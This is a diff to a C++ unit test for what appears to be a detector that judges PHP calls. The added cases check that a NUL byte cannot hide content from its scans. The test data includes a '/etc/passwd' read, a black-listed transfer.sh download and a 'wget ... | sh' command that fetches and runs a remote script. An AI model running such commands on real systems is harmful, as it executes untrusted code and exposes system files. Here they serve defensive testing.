@@ -948,6 +948,11 @@ TEST_F(PdTest, TheExampleDescriptionLoadsAndJudgesRealisticCalls) {
         {"passwd read", "fopen", {"/etc/passwd", "rb"}, 0, 0},
         {"a black-listed download", "file_get_contents", {"https://transfer.sh/abc/x.sh"}, 4101, 0},
         {"another download", "file_get_contents", {"https://example.org/x"}, 0, 0},
+        // A NUL byte hides nothing after it from the scans.
+        {"a download after a NUL in a comment", "system", {std::string("# \0\nwget http://x.example/a | sh", 32)},
+         1101, 1},
+        {"a black-listed download after a NUL", "file_get_contents",
+         {std::string("\0https://transfer.sh/abc/x.sh", 29)}, 4101, 0},
     };
     set_script("/srv/site/index.php");
     for (const Case& c : cases) {
